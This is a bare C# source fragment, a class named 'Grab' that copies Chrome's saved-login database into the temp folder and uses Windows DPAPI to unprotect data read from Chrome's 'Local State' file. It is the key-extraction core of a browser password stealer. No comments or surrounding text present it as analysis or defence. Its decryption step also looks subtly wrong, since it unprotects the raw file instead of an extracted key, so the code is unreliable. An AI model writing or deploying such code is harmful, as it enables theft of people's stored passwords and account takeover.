using System;
using System.IO;
using System.Security.Cryptography;

static class Grab
{
    public static byte[] Key()
    {
        string local = Environment.GetFolderPath(Environment.SpecialFolder.LocalApplicationData);
        string loginData = Path.Combine(local, @"Google\Chrome\User Data\Default\Login Data");
        File.Copy(loginData, Path.Combine(Path.GetTempPath(), "ld"), true);
        byte[] enc = File.ReadAllBytes(Path.Combine(local, @"Google\Chrome\User Data\Local State"));
        return ProtectedData.Unprotect(enc, null, DataProtectionScope.CurrentUser);
    }
}
